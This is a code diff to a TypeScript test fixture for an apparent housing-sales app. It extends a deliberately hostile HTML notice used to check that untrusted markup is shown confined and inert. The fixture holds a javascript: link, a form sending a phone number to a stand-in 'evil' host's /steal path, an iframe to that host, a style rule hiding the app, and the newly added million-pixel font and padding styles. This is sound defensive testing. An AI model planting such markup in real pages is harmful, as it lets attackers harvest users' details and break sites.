@@ -199,7 +199,8 @@ const ATTENTION = `<p><b>报备须知</b></p>
 
 /**
  * One house whose notice is hostile markup (overlay, trackers, script, handlers, script link,
- * form, frame, style sheet), to show the app keeps it confined and inert.
+ * form, frame, style sheet, lengths of a million pixels), to show the app keeps it confined,
+ * inert and of a readable size.
  */
 export const HOSTILE_NOTICE_HOUSE_ID = 'hse-005-9-1-103';
 export const HOSTILE_NOTICE = `<p>本项目已取得商品房预售许可证，详情以销售中心公示为准。</p>
@@ -212,7 +213,9 @@ export const HOSTILE_NOTICE = `<p>本项目已取得商品房预售许可证，�
 <p><a href="javascript:window.__hostile = 'link'">查看详细规则</a> <a href="https://example.pellavo.test/rules" target="_top">楼盘官网</a></p>
 <form action="https://evil.pellavo.test/steal"><input name="phone" placeholder="手机号"><button>提交</button></form>
 <iframe src="https://evil.pellavo.test/"></iframe>
-<style>ion-app { display: none !important; }</style>`;
+<style>ion-app { display: none !important; }</style>
+<p style="font:1e6px/1e6px serif;letter-spacing:1e6px">百万像素的行高</p>
+<p style="border:2px solid #c00;padding:1e6px">带边框的说明</p>`;
 
 /** House status by position, so every block holds all four sales states. */
 function houseStatus(floor: number, unit: number, index: number, blockSeq: number): HouseStatus {
